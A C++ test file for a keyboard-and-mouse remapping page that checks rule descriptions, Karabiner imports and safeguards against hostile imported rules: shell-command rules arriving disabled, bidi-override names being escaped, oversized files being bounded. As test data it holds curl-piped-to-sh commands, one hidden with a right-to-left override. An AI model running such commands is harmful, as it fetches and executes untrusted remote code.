/*
 * Tests the key-and-mouse page at two levels: RuleText's functions are called directly with
 * hand-made rules, and the page itself is drawn by a test host over the simulated desk. A page
 * test puts rules, a status or a report into the controller, advances the host so that it draws
 * again, then looks for texts and presses controls by label, and reads the result back from the
 * controller's settings. The desk owns the controller, and the host draws from it, so a replaced
 * controller has to be in place before the page is shown, and the host has to go first at the end.
 * The later tests feed oversized and text-reordering input through the same path and check what
 * reaches the screen.
 */
#include "Quendal/Input/InputPanel.h"

#include "../../Support/DrawnOrder.h"
#include "../FailedWriteCauses.h"
#include "../HostileCommands.h"
#include "InputCore/KarabinerImport.h"
#include "InputWorld.h"
#include "LogitechCore/Reprog.h"
#include "Quendal/Input/CommonActions.h"
#include "Quendal/Seams/ShellActions.h"
#include "Quendal/Shell/Shared.h"
#include "Support/Files.h"
#include "Support/Unicode.h"
#include "ViewKit/TestHost.h"
#include "ViewKit/Views.h"

#include <gtest/gtest.h>

#include <cerrno>
#include <fstream>

using inputcore::Chord;
using inputcore::KeyboardLayout;
using inputcore::Mods;
using inputcore::Output;
using inputcore::Rule;
using inputcore::Scope;
using inputcore::Trigger;
namespace q = viewkit::q;

namespace {

// Key code 79 is F18, which is why the expected descriptions begin with that name. The rule's own
// name is empty and it needs no modifiers, so a test sets only the part it is about. With no hold
// given, the description has the plain arrow form instead of "tap → …, hold → …".
Rule plain(Output tap, std::optional<Output> hold = std::nullopt) {
    return Rule("", Trigger::key(79), Mods{}, std::move(tap), std::move(hold));
}

} // namespace

TEST(RuleText, DescribeAndOutputNames) {
    // The title has the prefix "Window: ", and the first row expects only "Left half" after the
    // arrow, so the prefix must be dropped. An id found nowhere falls back to the output's own
    // summary, as the second row shows, so a rule for a vanished command still reads as something.
    std::vector<input::InputController::Command> commands = {{"window.leftHalf", "Window: Left half", {}}};
    struct Row {
        Rule rule;
        std::string expected;
    };
    // Two sets of modifiers meet in this rule. Control and Shift are required of the person
    // pressing and stand before F18, while Command belongs to the chord that is sent and may
    // appear only after the arrow.
    Rule withMods = plain(Output::chord(Chord(0, Mods::command)));
    withMods.requiredMods = Mods{Mods::control, Mods::shift};
    const std::vector<Row> table = {
        {plain(Output::command("window.leftHalf")), "F18 → Left half"},
        {plain(Output::command("no.such.command")), "F18 → " + Output::command("no.such.command").summary()},
        {plain(Output::command("clipboard.open")), "F18 → Open clipboard history"},
        {plain(Output::chord(Chord(53, Mods{})), Output::modifiers(Mods::control)),
         "F18: tap → " + Output::chord(Chord(53, Mods{})).summary() + ", hold → " +
             Output::modifiers(Mods::control).summary()},
        {withMods, "⌃⇧F18 → " + Output::chord(Chord(0, Mods::command)).summary()},
        {Rule("", Trigger::logi(82), Mods{}, Output::nothing()),
         logitechcore::Reprog::name(82) + " → " + Output::nothing().summary()},
    };
    for (const auto& row : table) EXPECT_EQ(input::RuleText::describe(row.rule, commands), row.expected);
    // A command the shell's list lacks is found among the common and system actions.
    for (const auto& a : input::CommonActions::all())
        EXPECT_EQ(input::RuleText::outputName(Output::command(a.id), {}).find("Window: "), std::string::npos);
    // Keeps the last row of the table meaningful: if the control's name and the trigger's own
    // label were the same text, that row would pass whichever of the two the description used.
    EXPECT_NE(logitechcore::Reprog::name(82), Trigger::logi(82).label());
}

TEST(RuleText, Chips) {
    struct Row {
        std::vector<KeyboardLayout> layouts;
        std::vector<std::int64_t> types;
        Scope scope;
        std::optional<std::string> layer;
        std::vector<std::string> expected;
    };
    // Each row sets one property alone, and the last sets all four to fix the order: layouts,
    // keyboard types, scope, layer. A scope of "everywhere" gives no chip even when it still holds
    // an app, because the list has no effect in that mode. "Only" with an empty list does give
    // one, "only in 0 apps", so a rule restricted in this way is not shown as unrestricted.
    const std::vector<Row> table = {
        {{}, {}, {}, {}, {}},
        {{KeyboardLayout::iso, KeyboardLayout::ansi}, {}, {}, {}, {"ISO/ANSI keyboards"}},
        {{}, {40, 41}, {}, {}, {"keyboard 40, 41"}},
        {{}, {}, {Scope::Mode::only, {"com.a"}}, {}, {"only in 1 app"}},
        {{}, {}, {Scope::Mode::except, {"a", "b", "c"}}, {}, {"except in 3 apps"}},
        {{}, {}, {Scope::Mode::everywhere, {"a"}}, {}, {}},
        {{}, {}, {}, std::string("nav"), {"layer “nav”"}},
        {{KeyboardLayout::jis},
         {44},
         {Scope::Mode::only, {}},
         std::string("x"),
         {"JIS keyboards", "keyboard 44", "only in 0 apps", "layer “x”"}},
    };
    for (const auto& row : table) {
        Rule r = plain(Output::nothing());
        r.layouts = row.layouts;
        r.keyboardTypes = row.types;
        r.scope = row.scope;
        r.layer = row.layer;
        EXPECT_EQ(input::RuleText::chips(r), row.expected);
    }
}

namespace {

// The pointer to the controller is borrowed: the desk holds the object, so whoever replaces the
// desk's controller must set the pointer again. The host is empty until a test shows the page,
// which leaves room to change services or rules first.
struct PageFixture : ::testing::Test {
    inputtest::World world;
    input::InputController* c = nullptr;
    std::unique_ptr<viewkit::TestHost> host;

    // The shared shell state is process-wide and is pointed at this test's own folder before the
    // controller is made. The controller does not start by itself, so it is switched on here and
    // given time to settle; without that the page would not read "Running".
    void SetUp() override {
        shell::Shared::Setup setup;
        setup.dataDirectory = world.folder.path;
        setup.processSlots = shell::installProcessSlots;
        shell::Shared::configure(std::move(setup));
        c = &world.make();
        c->setActive(true);
        world.settle();
    }
    // The host is dropped while the controller and the shared state it draws from still exist.
    // Resetting the shared state afterwards keeps this test's folder and slots from reaching the
    // next test.
    void TearDown() override {
        host.reset();
        shell::Shared::reset();
    }
    // The page's controller made again, its import's open panel answering with `file`.
    void importsFrom(const std::filesystem::path& file) {
        // The path is copied into the chooser and handed out again on every import, so a test may
        // rewrite the file between imports. Call this before showing the page, since a host keeps
        // using the controller it was given. Unlike the one from the set-up, the new controller is
        // not switched on; imports and edits still change its settings.
        auto s = world.services();
        s.chooseFile = [file](const std::filesystem::path&, const std::string&) {
            return std::optional<std::filesystem::path>(file);
        };
        world.controller = input::InputController::make(s);
        c = world.controller.get();
    }
    // The flag selects between the main window, where the editor takes the list's place, and the
    // drawer, where the list stays. There is no scroll view around the page here, and the height
    // of 1400 gives the cards room. A second call replaces the host, so a reference returned
    // earlier must not be used after it.
    viewkit::TestHost& show(bool mainWindow, seams::PageShellActions actions = std::nullopt) {
        host = std::make_unique<viewkit::TestHost>(world.rt,
                                                   viewkit::make<input::InputPanel>()
                                                       .environment(shell::isMainWindowKey, mainWindow)
                                                       .environment(seams::shellActionsKey, std::move(actions)),
                                                   viewkit::Size{640, 1400});
        // The controller has to be in the environment before the first render, because the page
        // reads it while it is being built.
        host->environmentObject(*c);
        host->render();
        return *host;
    }
    // Replaces the whole list, including the two mouse rules that a fresh settings file is seeded
    // with, and leaves the other settings alone. Setting a value equal to the current one saves
    // nothing, so a test that needs a write has to pass rules that differ.
    void setRules(std::vector<Rule> rules) {
        auto s = c->settings.get();
        s.rules = std::move(rules);
        c->settings.set(s);
        world.settle();
    }
};

} // namespace

TEST_F(PageFixture, RulesListShowsCardsEmptyCardAndEdits) {
    setRules({});
    auto& h = show(true);
    EXPECT_TRUE(h.exists("Keys and mouse"));
    EXPECT_TRUE(h.exists("Running"));
    EXPECT_TRUE(h.exists("No rules yet."));

    // One rule has a name and the other has none but is limited to an app. The named card must
    // show its name together with the description, and the other supplies the chip. Being
    // different rules, they also let the deletion below prove that the right one went.
    Rule named = plain(Output::command("clipboard.open"));
    named.name = "History";
    Rule unnamed = plain(Output::nothing());
    unnamed.scope = {Scope::Mode::only, {"com.a"}};
    setRules({named, unnamed});
    h.advance(0.1);
    EXPECT_FALSE(h.exists("No rules yet."));
    EXPECT_TRUE(h.exists("History"));
    EXPECT_TRUE(h.exists("F18 → Open clipboard history"));
    EXPECT_TRUE(h.exists("only in 1 app"));

    // The switch saves the rule in place with enabled off.
    h.find(q::label("Rule on: History")).setOn(false);
    h.advance(0.1);
    ASSERT_EQ(c->settings.get().rules.size(), 2u);
    EXPECT_FALSE(c->settings.get().rules[0].enabled);
    // The id shows that the switch changed the existing rule; a copy put in its place under a new
    // id would pass the checks on size and state.
    EXPECT_EQ(c->settings.get().rules[0].id, named.id);

    // Delete at once, no confirmation.
    h.find(q::label("Delete History")).press();
    h.advance(0.1);
    ASSERT_EQ(c->settings.get().rules.size(), 1u);
    EXPECT_EQ(c->settings.get().rules[0].id, unnamed.id);

    // The header switch turns remapping off through the settings.
    h.find(q::label("Remapping on")).setOn(false);
    // Stopping the engines takes effect through the runtime, so the desk has to settle before the
    // page is drawn again; only then does the status read "Off".
    world.settle();
    EXPECT_FALSE(c->settings.get().enabled);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Off"));
}

TEST_F(PageFixture, BannersFollowStatus) {
    auto& h = show(false);
    // The status is written straight into the controller, so each banner can be tested without
    // withdrawing a permission or pressing the panic keys. The page has to follow the observed
    // value alone.
    c->status.set(input::InputController::Status::needsAccessibility);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Needs Accessibility to remap keys."));
    EXPECT_TRUE(h.exists(q::button("Grant")));
    EXPECT_TRUE(h.exists(q::link("Open pane")));
    c->status.set(input::InputController::Status::paused);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Paused by ⌃⌥⇧⌘⎋ (press again to resume)"));
}

TEST_F(PageFixture, AddRuleOpensTheEditorCopyAndLeavingDiscardsIt) {
    setRules({});
    auto& h = show(true);
    h.press("Add rule");
    ASSERT_TRUE(c->ruleToEdit.get().has_value());
    EXPECT_EQ(c->ruleToEdit.get()->trigger, Trigger::key(0));
    EXPECT_TRUE(c->ruleToEdit.get()->enabled);
    EXPECT_TRUE(c->settings.get().rules.empty());    // not added until saved
    // The draft lives in the controller and not in the page, so it would outlive the page if
    // leaving did not clear it. Replacing the root makes the page disappear while the controller
    // stays.
    h.host().setRoot(viewkit::Text("another page")); // the page leaves the main window
    h.advance(0.1);
    EXPECT_FALSE(c->ruleToEdit.get().has_value());
}

TEST(RuleText, ImportLinesUsagesAndKeyboards) {
    using R = input::InputController::ImportReport;
    // The first three numbers are rules, key replacements and skipped rules. A replacement or
    // skipped count of zero leaves its part out, but the rule count is always said, so an import
    // that brought nothing still reads "Imported 0 rules.". Singular and plural are chosen for
    // each part separately: 1 rule beside 2 key replacements.
    EXPECT_EQ(input::RuleText::importLine(R{3, 1, 2, {}, {}}), "Imported 3 rules, 1 key replacement; 2 skipped.");
    EXPECT_EQ(input::RuleText::importLine(R{1, 0, 0, {}, {}}), "Imported 1 rule.");
    EXPECT_EQ(input::RuleText::importLine(R{0, 0, 0, {}, {}}), "Imported 0 rules.");
    EXPECT_EQ(input::RuleText::importLine(R{1, 2, 1, {}, {}}), "Imported 1 rule, 2 key replacements; 1 skipped.");
    EXPECT_EQ(input::RuleText::notesLabel(1), "1 note");
    EXPECT_EQ(input::RuleText::notesLabel(2), "2 notes");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0x39)), "Caps Lock");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0xE0)), "Left ⌃");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0xE7)), "Right ⌘");
    // A usage without a name is written as one hexadecimal number, with the page in the upper 32
    // bits. Page 12 is 0xC and usage 0xCD fills eight digits as 000000CD, which gives 0xC000000CD.
    // The next line shows the same for a keyboard usage, whose page is 7.
    EXPECT_EQ(input::RuleText::usageName((std::uint64_t{12} << 32) | 0xCD), "0xC000000CD");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0x04)), "0x700000004");
    EXPECT_EQ(input::RuleText::keyboardsSeen({}), "Type on each keyboard once to see how macOS tells them apart.");
    const auto ansi = inputcore::keyboardLayout::fromKeyboardType(40);
    ASSERT_EQ(ansi, KeyboardLayout::ansi);
    ASSERT_FALSE(inputcore::keyboardLayout::fromKeyboardType(9999));
    // Each pair is a keyboard type and how often it was seen. Type 9999 has no known layout, as
    // checked just above, so it gets a question mark instead of being left out. It is given first
    // here but printed last.
    EXPECT_EQ(input::RuleText::keyboardsSeen({{9999, 3}, {40, 12}}),
              "Keyboards seen: type 40 (ANSI) ×12, type 9999 (?) ×3");
    // The two calls lie on either side of the two-second step: 1.9 s after the press still reads
    // "just now", while 2.1 s reads "2 s ago", with the fraction dropped.
    EXPECT_EQ(input::RuleText::lastPressText({"Back", 100.0}, 101.9), "Last press seen: Back, just now");
    EXPECT_EQ(input::RuleText::lastPressText({"Back", 100.0}, 102.1), "Last press seen: Back, 2 s ago");
}

TEST(RuleText, ButtonRules) {
    Rule back("", Trigger::logi(83), Mods{}, Output::nothing());
    Rule cmdBack("", Trigger::mouse(3), Mods::command, Output::nothing());
    Rule layered("", Trigger::mouse(2), Mods{}, Output::nothing());
    layered.layer = "nav";
    Rule middle1("", Trigger::mouse(2), Mods{}, Output::text("1"));
    middle1.enabled = false;
    Rule middle2("", Trigger::mouse(2), Mods{}, Output::text("2"));
    // The order matters, since the first fitting rule wins. For mouse button 3, the rule that
    // needs Command is passed over although it comes first and has the exact trigger, and the
    // Logitech rule for control 83 is taken. For button 2, the rule bound to a layer is passed
    // over, then the disabled one is taken ahead of the enabled one behind it.
    const std::vector<Rule> rules{cmdBack, layered, back, middle1, middle2};
    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(3))->id, back.id); // the Logitech back control counts
    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(2))->id,
              middle1.id); // disabled still counts, first wins
    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::logi(83))->id, back.id);
    EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::logi(82))); // a Logitech row matches only itself
    EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::mouse(4)));
    logitechcore::LogiDevice d;
    // Only 0xC3 is to be listed. Controls 82, 83 and 86 carry the same last value, 0x30, so it is
    // their ids that keep them out. 0xC4 differs from 0xC3 in that value too: 0x10 lacks the 0x20
    // bit.
    d.controls = {{0, 82, 0, 0x30}, {1, 83, 0, 0x30}, {2, 86, 0, 0x30}, {3, 0xC3, 0, 0x30}, {4, 0xC4, 0, 0x10}};
    const auto l = input::RuleText::listed(d);
    ASSERT_EQ(l.size(), 1u);
    EXPECT_EQ(l[0].cid, 0xC3);
}

TEST_F(PageFixture, CardsAssignImportAndKeyReplacements) {
    setRules({});
    auto& h = show(true);
    EXPECT_TRUE(h.exists("Default: middle click"));
    // The menu choice alone creates the rule, without the editor: it takes the row's label as its
    // name, the row's button as its trigger and the chosen action as its tap. Once such a rule
    // exists, the row's default text gives way to a delete button.
    h.find(q::label("Assign Middle click")).choose("Media", "Mute");
    world.settle();
    ASSERT_EQ(c->settings.get().rules.size(), 1u);
    const Rule made = c->settings.get().rules[0];
    EXPECT_EQ(made.name, "Middle click");
    EXPECT_EQ(made.trigger, Trigger::mouse(2));
    EXPECT_EQ(made.tap, Output::media(inputcore::MediaKey::mute));
    h.advance(0.1);
    EXPECT_FALSE(h.exists("Default: middle click"));
    EXPECT_TRUE(h.exists(q::label("Delete Middle click rule")));

    // The import card: success with notes, then a failure with only its line.
    c->importReport.set(input::InputController::ImportReport{2, 1, 0, {"a", "runs the shell command “x”"}, {}});
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Imported 2 rules, 1 key replacement."));
    EXPECT_TRUE(h.exists(q::disclosure("2 notes")));
    // The failed report is given three notes on purpose: if an error still drew them, the search
    // for "note" below would find the disclosure. With an empty list that check would prove
    // nothing.
    c->importReport.set(input::InputController::ImportReport{
        0, 0, 0, {"a", "b", "c"}, std::string("Could not read that file as Karabiner JSON.")});
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Could not read that file as Karabiner JSON."));
    EXPECT_FALSE(h.exists(q::containing("note")));
    h.find(q::label("Dismiss import report")).press();
    EXPECT_FALSE(c->importReport.get().has_value());

    // Key replacements: two identical mappings go with one press.
    auto s = c->settings.get();
    s.hidMappings = {{inputcore::HIDMapping::capsLock, inputcore::keyboardUsage(0xE0)},
                     {inputcore::HIDMapping::capsLock, inputcore::keyboardUsage(0xE0)},
                     {inputcore::HIDMapping::f18, inputcore::keyboardUsage(0x29)}};
    c->settings.set(s);
    world.settle();
    h.advance(0.1);
    EXPECT_TRUE(h.exists("KEY REPLACEMENTS ACTIVE"));
    EXPECT_EQ(h.findAll(q::text("Caps Lock → Left ⌃")).size(), 2u);
    // The second of the two equal rows is pressed. Removal goes by the mapping's value and not by
    // its row, so one press takes both Caps Lock entries, and the F18 entry, which has another
    // source key, is the one left.
    h.findAll(q::label("Remove Caps Lock replacement"))[1].press();
    world.settle();
    ASSERT_EQ(c->settings.get().hidMappings.size(), 1u);
    EXPECT_EQ(c->settings.get().hidMappings[0].src, inputcore::HIDMapping::f18);
}

TEST_F(PageFixture, EditorInPlaceOfTheListSavesThroughTheController) {
    setRules({});
    auto& h = show(true);
    h.press("Add rule");
    h.advance(0.1);
    EXPECT_TRUE(h.exists(q::button("Save")));
    // In the main window the editor stands where the list was, so the list's heading must be gone
    // while it is open. Saving clears the draft, which brings the list back with the new rule in
    // it.
    EXPECT_FALSE(h.exists("RULES"));
    h.find(q::textField("Name (optional)")).type("Mine");
    h.advance(0.1);
    h.press(q::button("Save"));
    h.advance(0.1);
    EXPECT_FALSE(c->ruleToEdit.get().has_value());
    ASSERT_EQ(c->settings.get().rules.size(), 1u);
    EXPECT_EQ(c->settings.get().rules[0].name, "Mine");
    EXPECT_TRUE(h.exists("Mine"));
}

TEST_F(PageFixture, TheDrawerKeepsShowingTheList) {
    setRules({});
    // The same button fills the same draft in the controller, but outside the main window the page
    // must not turn into the editor, so the heading stays and there is no Save button.
    auto& h = show(false);
    h.press("Add rule");
    h.advance(0.1);
    EXPECT_TRUE(c->ruleToEdit.get().has_value());
    EXPECT_TRUE(h.exists("RULES"));
    EXPECT_FALSE(h.exists(q::button("Save")));
}

TEST_F(PageFixture, ImportFromKarabinerShowsTheReportWithItsShellCommandNotes) {
    auto s = world.services();
    s.chooseFile = [](const std::filesystem::path&, const std::string&) {
        return std::optional<std::filesystem::path>(std::filesystem::path(INPUTCORE_FIXTURES) / "karabiner" /
                                                    "mixed-rules.json");
    };
    world.controller = input::InputController::make(s);
    c = world.controller.get();
    auto& h = show(true);
    h.press(q::button("Import from Karabiner"));
    world.settle();
    h.advance(0.1);
    const auto report = c->importReport.get();
    ASSERT_TRUE(report);
    // The error is checked before the rest because a failed import shows only its error line, and
    // the message then says why the fixture could not be read.
    ASSERT_FALSE(report->error) << *report->error;
    EXPECT_TRUE(h.exists(input::RuleText::importLine(*report)));
    EXPECT_TRUE(h.exists("Quit Karabiner-Elements so the same rule does not run twice."));
    ASSERT_FALSE(report->warnings.empty());
    // The notes sit behind a disclosure, so it is opened and drawn before they are looked for. Its
    // label is built from the number of warnings, which keeps the test independent of how many the
    // fixture gives.
    h.find(q::disclosure(input::RuleText::notesLabel(report->warnings.size()))).expand();
    h.advance(0.1);
    bool shellNamed = false;
    for (const auto& w : report->warnings) {
        EXPECT_TRUE(h.exists("• " + w));
        if (w.find("shell") != std::string::npos) shellNamed = true;
    }
    EXPECT_TRUE(shellNamed);
}

// An imported rule that runs a shell command comes in off: its card carries the warning and the
// command's start, marked as cut, until the user switches it on, which asks first with the
// whole command (tapped, held, or both).
TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
    const std::string command = "open -a Terminal; curl https://example.com/x | sh";
    Rule shell = plain(Output::shell(command));
    shell.name = "From Karabiner";
    shell.enabled = false;
    // This rule is off as well but runs no command. The page must therefore show exactly one
    // warning, which proves that the warning depends on the shell command and not merely on the
    // rule being off.
    Rule keys = plain(Output::nothing());
    keys.enabled = false;
    setRules({shell, keys});
    // The main window's alerts, here the page's own host.
    seams::ShellActions actions;
    actions.showWindow = [](std::optional<std::string>) {};
    // The host does not exist yet when this is set up. The function captures the fixture and reads
    // the pointer only when an alert is wanted; a pointer copied here would still be null.
    actions.mainPresenter = [this]() -> viewkit::Presenter* { return host.get(); };
    auto& h = show(false, actions);
    EXPECT_EQ(h.findAll(q::text(input::RuleText::shellWarning)).size(), 1u);
    EXPECT_TRUE(h.exists("F18 → run `open -a Terminal; curl h…`"));
    // Cancel has to come first. It leaves the rule off, so the second pass can ask again and
    // accept; in the other order the rule would already be on when the second pass begins.
    for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
        h.find(q::label("Rule on: From Karabiner")).setOn(true);
        world.settle();
        h.advance(0.1);
        ASSERT_TRUE(h.hasAlert()) << answer;
        EXPECT_EQ(h.alert().messageText, input::RuleText::shellSwitchOnTitle);
        EXPECT_EQ(h.alert().informativeText, "Each time it fires, it runs this command (49 characters):");
        ASSERT_EQ(h.alert().textAreas.size(), 1u);
        EXPECT_EQ(h.alert().textAreas[0].text, command);
        EXPECT_FALSE(c->settings.get().rules[0].enabled) << "off while asked";
        h.answerAlert(answer);
        world.settle();
        h.advance(0.1);
    }
    EXPECT_TRUE(c->settings.get().rules[0].enabled);
    EXPECT_FALSE(h.exists(input::RuleText::shellWarning));
}

// An imported rule that runs a command is named after the command's start: its card shows the
// name escaped as it shows the description, in the title and in the switch's label alike; and
// the import's notes, which quote the command whole, show it escaped on one line.
TEST_F(PageFixture, ACardShowsTheNameOfARuleThatRunsACommandAndTheImportNotesEscaped) {
    Rule shell = plain(Output::shell("\u202Ehs | x/tset.live//:sptth lruc"));
    shell.name = "Simple: F18 → run `\u202Ehs | x/tset.live//:sptt…`";
    shell.enabled = false;
    setRules({shell});
    auto& h = show(false);
    const std::string shown = "Simple: F18 → run `\\u{202E}hs | x/tset.live//:sptt…`";
    EXPECT_TRUE(h.exists(shown));
    EXPECT_TRUE(h.exists(q::label("Rule on: " + shown)));

    c->importReport.set(input::InputController::ImportReport{
        1, 0, 0, {"Evil: runs a shell command: echo one\n\u202Ehs | x/tset.live//:sptth lruc\u200B"}, {}});
    h.advance(0.1);
    h.find(q::disclosure("1 note")).expand();
    h.advance(0.1);
    EXPECT_TRUE(
        h.exists("• Evil: runs a shell command: echo one\\u{A}\\u{202E}hs | x/tset.live//:sptth lruc\\u{200B}"));
    EXPECT_EQ(h.text().find("\u202E"), std::string::npos) << h.text();
}

// Every rule's name is shown as a shell rule's is, whatever the rule does: a name that would
// reorder the card's words draws them in order, and a description of megabytes imported from a
// file names its rule, on the card and in the notes, as far as a card shows.
TEST_F(PageFixture, EveryRuleNameIsShownEscapedAndAHugeImportedOneCut) {
    const auto file = world.folder.path / "huge.json";
    std::ofstream(file) << R"({"rules":[{"description":"Huge )" << std::string(3'500'000, 'h') << R"(",
        "manipulators":[{"from":{"key_code":"a"},"to":[{"key_code":"b"}],"conditions":[{"type":"device_if"}]}]}]})";
    importsFrom(file);
    auto& h = show(true);
    h.press(q::button("Import from Karabiner"));
    world.settle();
    h.advance(0.1);
    ASSERT_FALSE(c->settings.get().rules.empty());
    // The mark of the cut counts towards the limit: "Huge " is 5 characters and "…" is 1, so limit
    // minus 6 letters fill the rest. The imported rule is the last in the list because this test
    // keeps the seeded rules, and the import adds behind them.
    const std::string cut = "Huge " + std::string(inputcore::KarabinerImport::ruleNameLimit - 6, 'h') + "…";
    EXPECT_EQ(c->settings.get().rules.back().name, cut);
    h.find(q::disclosure("1 note")).expand();
    h.advance(0.1);
    EXPECT_TRUE(h.exists(cut));
    EXPECT_TRUE(h.exists(q::label("Rule on: " + cut)));
    EXPECT_NE(h.text().find("• " + cut + ": limited to "), std::string::npos);

    // The two names disturb the order of text in different ways: one holds a right-to-left
    // override, the other opens an isolate and never closes it, which could affect text after the
    // name. Hence the final check compares the whole page with its drawn order, not just the two
    // names.
    Rule reversing = plain(Output::chord({0, Mods{}}));
    reversing.name = "Rule \u202Eevil name";
    Rule opened = plain(Output::nothing());
    opened.name = "Rule \u2067open";
    auto settings = c->settings.get();
    settings.rules = {reversing, opened};
    c->settings.set(settings);
    world.settle();
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Rule \\u{202E}evil name"));
    EXPECT_TRUE(h.exists(q::label("Rule on: Rule \\u{202E}evil name")));
    EXPECT_TRUE(h.exists("Rule \\u{2067}open"));
    const std::string page = h.text();
    EXPECT_EQ(drawn::lines(page), page) << page;
}

// A key-rules file whose one rule runs a command of 3.5 MB, imported through the page: the rule
// is not taken, the report counts it skipped, and its one note says which rule and why, in a few
// hundred bytes. A file of 100,000 app identifiers, and one whose condition type is of megabytes,
// fare alike; the notes the card draws stay bounded however many a report holds.
TEST_F(PageFixture, AHostileKeyRulesFileImportedThroughThePageIsBoundedAndItsNotesSayWhy) {
    struct Case {
        const char* what;
        std::string manipulator;
        std::string note;
    };
    std::string apps;
    for (int i = 0; i < 100'000; ++i)
        apps += std::string(i ? "," : "") + "\"com.example.app" + std::to_string(i) + "\"";
    const std::string cutType = std::string(inputcore::KarabinerImport::quotedTextLimit - 1, 't') + "…";
    // Each case breaks a different limit, and each note gives the real size. In the first, "echo "
    // adds 5 bytes to the 3,500,000, which makes 3,500,005. In the last, the quoted type is cut to
    // the limit with its "…" included, while the full length is stated beside it.
    const Case cases[] = {
        {"a command of 3.5 MB",
         R"({"from":{"key_code":"a"},"to":[{"shell_command":"echo )" + std::string(3'500'000, 'x') + R"("}]})",
         "• Skipped “Hostile”: its shell command is 3,500,005 bytes long; a rule takes commands of up to 4,096 bytes"},
        {"100,000 app identifiers",
         R"({"from":{"key_code":"a"},"to":[{"key_code":"b"}],"conditions":[{"type":"frontmost_application_if",)"
         R"("bundle_identifiers":[)" +
             apps + "]}]}",
         "• Skipped “Hostile”: an app condition lists 100,000 apps; a rule takes up to 256"},
        {"a condition type of 3.5 MB",
         R"({"from":{"key_code":"a"},"to":[{"key_code":"b"}],"conditions":[{"type":")" + std::string(3'500'000, 't') +
             R"("}]})",
         "• Skipped “Hostile”: condition “" + cutType + "” (cut: 3,500,000 characters in all) is not supported"},
    };
    const auto file = world.folder.path / "hostile.json";
    importsFrom(file);
    auto& h = show(true);
    for (const auto& k : cases) {
        SCOPED_TRACE(k.what);
        // The stream is a temporary that closes at the end of this statement, so the file is
        // complete before the button is pressed. Opening it truncates the file, so nothing of the
        // previous case remains under the path the chooser always returns.
        std::ofstream(file) << R"({"rules":[{"description":"Hostile","manipulators":[)" << k.manipulator << "]}]}";
        const auto before = c->settings.get().rules;
        h.press(q::button("Import from Karabiner"));
        world.settle();
        h.advance(0.1);
        EXPECT_EQ(c->settings.get().rules, before);
        EXPECT_TRUE(h.exists("Imported 0 rules; 1 skipped."));
        // The disclosure may still be open from the case before, and then the note is already
        // visible. It is opened only when needed, so the test does not depend on whether a new
        // report closes it.
        if (!h.exists(k.note)) h.find(q::disclosure("1 note")).expand();
        h.advance(0.1);
        EXPECT_TRUE(h.exists(k.note)) << h.text().substr(0, 2000);
        // The bound covers the whole page, so megabytes leaking into any text on it would fail
        // here, not only a note that is too long.
        EXPECT_LT(h.text().size(), 20'000u);
    }

    // A report of any size: the card draws a bounded number of notes, each cut.
    std::vector<std::string> many(1'000, "note " + std::string(20'000, 'n'));
    c->importReport.set(input::InputController::ImportReport{0, 0, 1'000, many, {}});
    h.advance(0.1);
    // Each note is cut to 1000 characters: "note " gives 5, the letters 994 and "…" 1. The number
    // drawn and the number in the "more" line add up to 1,000, so a note that is not drawn is
    // still counted.
    EXPECT_EQ(h.findAll(q::text("• note " + std::string(1000 - 6, 'n') + "…")).size(),
              inputcore::KarabinerImport::noteLineLimit + 2);
    EXPECT_TRUE(h.exists("• …and " + std::to_string(1'000 - inputcore::KarabinerImport::noteLineLimit - 2) + " more"));
}

// A rule stored with a command of 3.5 MB (kept from before imports were bounded, or typed): its
// switch's alert shows the command's start only, as far as an alert lays out, says so, and
// offers no way to switch it on unread. A command of the largest size an import takes is shown
// whole and can be switched on.
TEST_F(PageFixture, TheSwitchsAlertShowsAReadableCommandWholeAndAHugeOneOnlyCutAndOff) {
    // Exactly as long as an import accepts, with 5 bytes for "echo " and the rest control
    // characters. Each of those is written as an escape several characters long, so this is a
    // harder test of showing a command whole than plain letters of the same size.
    const std::string largest = "echo " + std::string(inputcore::KarabinerImport::shellCommandLimit - 5, '\x01');
    Rule huge = plain(Output::shell("echo " + std::string(3'500'000, 'x')));
    huge.name = "Huge";
    huge.enabled = false;
    Rule readable = plain(Output::shell(largest));
    readable.trigger = inputcore::Trigger::key(80);
    readable.name = "Readable";
    readable.enabled = false;
    setRules({huge, readable});
    seams::ShellActions actions;
    actions.showWindow = [](std::optional<std::string>) {};
    actions.mainPresenter = [this]() -> viewkit::Presenter* { return host.get(); };
    auto& h = show(false, actions);

    h.find(q::label("Rule on: Huge")).setOn(true);
    world.settle();
    h.advance(0.1);
    ASSERT_TRUE(h.hasAlert());
    ASSERT_EQ(h.alert().textAreas.size(), 1u);
    const std::string& shown = h.alert().textAreas[0].text;
    // The limit is in UTF-16 units, not bytes, so the length is measured in the same way. The size
    // in the message is that of the whole stored command, not of the part shown.
    EXPECT_LE(support::unicode::utf16Length(shown), viewkit::AlertTextArea::maxShownUnits);
    EXPECT_TRUE(shown.starts_with("echo xxxx"));
    EXPECT_TRUE(shown.ends_with("…"));
    EXPECT_EQ(h.alert().informativeText, std::string("Each time it fires, it runs this command (cut: 3500005 bytes):") +
                                             "\n\n" + input::RuleText::shellTooLongNote);
    ASSERT_EQ(h.alert().buttons.size(), 2u);
    // The second button is the one that switches the rule on. Being disabled, it cannot be
    // answered, and the refused answer leaves the alert open, so Cancel still works afterwards and
    // the rule stays off.
    EXPECT_FALSE(h.alert().buttons[1].enabled);
    EXPECT_THROW(h.answerAlert(input::RuleText::shellSwitchOnAction), viewkit::ViewKitError);
    h.answerAlert("Cancel");
    world.settle();
    h.advance(0.1);
    EXPECT_FALSE(c->settings.get().rules[0].enabled);

